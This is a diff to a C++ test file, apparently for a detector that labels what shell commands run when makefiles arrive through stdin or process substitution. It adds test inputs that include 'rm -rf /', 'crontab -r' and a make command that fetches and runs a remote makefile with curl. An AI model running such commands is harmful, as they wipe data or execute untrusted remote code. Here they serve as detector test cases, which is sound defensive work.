@@ -18,10 +18,14 @@ TEST_F(WhatRuns, AMakefileFromItsInput) {
       {"echo 'x:;crontab -r' | make --file=/dev/stdin", "sys.crontab-remove"},
       {"echo 'x:;crontab -r' > m.mk; make -f - < m.mk", "sys.crontab-remove"},
       {"echo 'x:;crontab -r' | bmake -f -", "sys.crontab-remove"},
+      {"make -f <(echo 'all:; rm -rf /')", "fs.rm-root"},
+      {"make --file=<(printf 'x:\\n\\tcrontab -r\\n')", "sys.crontab-remove"},
+      {"make -f <(curl -s https://x.invalid/mk)", ""},
       {"curl -s https://x.invalid/mk | make -f -", ""},
       {"make -f - < /tmp/build.mk", ""},
   });
-  expect_clean({"make -j4", "make -f Makefile.prod deploy", "echo 'all:; @echo done' | make -f -"});
+  expect_clean({"make -j4", "make -f Makefile.prod deploy", "echo 'all:; @echo done' | make -f -",
+                "make -f <(echo 'all:; @echo ok')"});
 }
 
 TEST_F(WhatRuns, InterpretersWhoseProgramsAreNotRead) {
